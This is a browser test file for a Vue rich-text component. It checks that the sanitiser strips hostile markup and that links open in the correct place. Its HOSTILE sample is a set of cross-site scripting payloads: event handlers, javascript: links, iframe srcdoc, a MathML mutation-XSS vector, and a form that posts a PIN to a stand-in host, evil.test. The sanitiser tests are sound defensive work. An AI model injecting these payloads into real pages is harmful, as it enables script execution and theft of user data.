// The rich-text view in a real browser: sanitising depends on the browser's own HTML
// parser, which the unit tests' simulated DOM does not reproduce faithfully.
import { describe, it, expect, beforeAll, afterAll } from 'vitest'
import { mkdtempSync, rmSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { fileURLToPath } from 'node:url'
import type { AddressInfo } from 'node:net'
import { createServer, type ViteDevServer } from 'vite'
import type { Browser, Page } from 'playwright-core'
import { launchBrowser, phone } from './kit/fixtures'

// A page that shows one RichText over the app's real screen stack.
const HARNESS = `<!doctype html>
<html><head><meta charset="utf-8"><meta name="viewport" content="width=device-width, initial-scale=1"></head>
<body><div id="app"></div>
<script type="module">
import { createApp, h, ref } from 'vue'
import '/src/static/styles/talvora-shared.css'
import RichText from '/src/platform/RichText.vue'
import * as nav from '/src/platform/nav.ts'
import { gotoUrl } from '/src/utils/api/navigation.ts'
import { PAGES } from '/src/app/pages.ts'
nav.registerPages(PAGES)
await nav.reLaunch('/pages/home')
const html = ref('')
window.__show = (text) => { html.value = text }
window.__routes = () => nav.currentPages().map((p) => nav.buildUrl(p.route, p.query))
createApp({ render: () => h('main', { style: 'width: 100%' }, [h(RichText, { html: html.value, onScreenLink: (href) => gotoUrl({ mpUrl: href }) })]) }).mount('#app')
window.__ready = true
</script></body></html>`

/**
 * Set up once for both cases; each case opens its own browser context on the same server and
 * clears it away itself.
 */
let vite: ViteDevServer
let cacheDir: string
let base: string
let browser: Browser

beforeAll(async () => {
  const root = fileURLToPath(new URL('..', import.meta.url))
  // A cache folder of its own keeps this server from sharing Vite's dependency cache with another
  // one running on the project.
  cacheDir = mkdtempSync(join(tmpdir(), 'talvora-vite-'))
  vite = await createServer({
    root,
    configFile: join(root, 'vite.config.ts'),
    cacheDir,
    logLevel: 'warn',
    appType: 'custom',
    server: { host: '127.0.0.1', port: 0, strictPort: false, hmr: false, ws: false },
    optimizeDeps: { noDiscovery: true, include: [] },
    plugins: [
      {
        name: 'rich-text-harness',
        // Middleware added directly in this hook runs ahead of Vite's own, so the harness address
        // is answered here although no such file exists.
        configureServer(server) {
          server.middlewares.use('/harness.html', async (req, res) => {
            res.setHeader('content-type', 'text/html')
            // The transform lets Vite process the inline module; without it the browser could not
            // resolve the bare import of vue.
            res.end(await server.transformIndexHtml(req.url ?? '/harness.html', HARNESS))
          })
        },
      },
    ],
  })
  await vite.listen()
  // Port 0 lets the system pick a free port, so the number is known only after listen has
  // finished.
  base = `http://127.0.0.1:${(vite.httpServer!.address() as AddressInfo).port}`
  browser = await launchBrowser()
})
// The optional calls and the folder check let this run after a setup that stopped halfway, without
// hiding the first error behind a second one.
afterAll(async () => {
  await browser?.close()
  await vite?.close()
  if (cacheDir) rmSync(cacheDir, { recursive: true, force: true })
})

/**
 * Only sets the ref; Vue redraws afterwards, so callers wait for some of the new content before
 * they inspect it.
 */
async function show(page: Page, html: string): Promise<void> {
  await page.evaluate((text) => (window as unknown as { __show(t: string): void }).__show(text), html)
}

/**
 * Waits for the flag the harness sets last, after mounting, so show can be called at once. The
 * caller closes the context.
 */
async function openHarness() {
  const { context, page } = await phone(browser, { appLanguage: 'en' })
  await page.goto(base + '/harness.html')
  await page.waitForFunction(() => (window as unknown as { __ready?: boolean }).__ready === true)
  return { context, page }
}

/**
 * Code that gets to run leaves its own word in window.hacked, so a failure names the route it
 * took. The style sheet would hide the whole body instead. Inside mglyph a style element belongs
 * to MathML, and its content is parsed as markup rather than as plain text.
 */
const HOSTILE = `
  <h2 onclick="window.hacked = 'click'">Fees</h2>
  <script>window.hacked = 'script'</script>
  <img src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" width="2000" height="40" onerror="window.hacked = 'img'" alt="chart">
  <img src="x:broken" onerror="window.hacked = 'onerror'">
  <a id="js" href="javascript:window.hacked='link'">js</a>
  <form action="https://evil.test/collect"><input name="pin"><button>Send</button></form>
  <iframe src="https://evil.test/frame"></iframe>
  <iframe srcdoc="<script>parent.hacked = 'srcdoc'</script>"></iframe>
  <object data="https://evil.test/x.swf"></object>
  <style>body { display: none }</style>
  <svg><a href="javascript:window.hacked='svg'"><text y="20">svg link</text></a></svg>
  <math><mi><mglyph><style><img src=x onerror="window.hacked='mxss'"></style></mglyph></mi></math>
  <p style="color: #0d1c32">Kept <b>bold</b></p>
`

describe('RichText', () => {
  it('removes scripts, handlers, script addresses, forms, frames and style sheets; keeps the content; fits pictures to the width', async () => {
    const { context, page } = await openHarness()
    await show(page, HOSTILE)
    const view = page.locator('.tv-rich')
    // This word stands in the last element of the sample, so once it shows, the rest has been
    // drawn too.
    await view.getByText('bold').waitFor()
    const html = await view.innerHTML()
    for (const gone of ['<script', 'onclick', 'onerror', 'javascript:', '<form', '<input', '<button', '<iframe', 'srcdoc', '<object', '<style']) {
      expect(html, gone).not.toContain(gone)
    }
    // Some handlers and script links act only when touched, so the texts that remain are tapped
    // before the marker is read.
    await view.getByRole('heading', { name: 'Fees' }).tap()
    await view.getByText('js').tap()
    await view.getByText('svg link').tap()
    expect(await page.evaluate(() => (window as unknown as { hacked?: string }).hacked)).toBeUndefined()
    expect(await page.locator('body').isVisible()).toBe(true)

    const picture = await view.getByRole('img', { name: 'chart' }).boundingBox()
    // The sample asks for 2000 px. The upper bound proves it is shrunk to the screen, the lower
    // one that it still fills most of it.
    expect(picture!.width).toBeLessThanOrEqual(390)
    expect(picture!.width).toBeGreaterThan(300)
    await context.close()
  })

  it('opens web links in the system browser and app links as screens; other links go nowhere', async () => {
    const { context, page } = await openHarness()
    // Routed on the context, not the page, so that the newly opened page is answered as well and
    // nothing goes out to the network.
    await context.route('https://talvora.test/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>rates</p>' }))
    await show(
      page,
      `<p><a href="https://talvora.test/rates" target="_self">See the rates</a></p>
       <p><a href="/pages/card_types"><span>Card types</span></a></p>
       <p><a href="mailto:help@talvora.test">Write to us</a></p>
       <p><a href="../admin">Relative</a></p>`,
    )
    const view = page.locator('.tv-rich')
    const here = page.url()

    // Listening starts before the tap; otherwise the page could open before anyone waits for it.
    // The link asks for _self, yet a separate page is expected.
    const opened = context.waitForEvent('page')
    await view.getByRole('link', { name: 'See the rates' }).tap()
    const outside = await opened
    await outside.waitForURL('https://talvora.test/rates')
    expect(page.url()).toBe(here)

    // The tap lands on a span within the link, so the link has to be found from the element inside
    // it.
    await view.getByText('Card types').tap()
    await page.waitForFunction(() => (window as unknown as { __routes(): string[] }).__routes().includes('/pages/card_types'))

    await view.getByRole('link', { name: 'Write to us' }).tap()
    await view.getByRole('link', { name: 'Relative' }).tap()
    // App links grow the screen stack without changing the harness address, so the address must
    // still be the one noted at the start.
    expect(page.url()).toBe(here)
    // The harness and the rates page; a third would mean that one of the last two links opened
    // something.
    expect(context.pages()).toHaveLength(2)
    expect(await page.evaluate(() => (window as unknown as { __routes(): string[] }).__routes())).toEqual(['/pages/home', '/pages/card_types'])
    await context.close()
  })
})
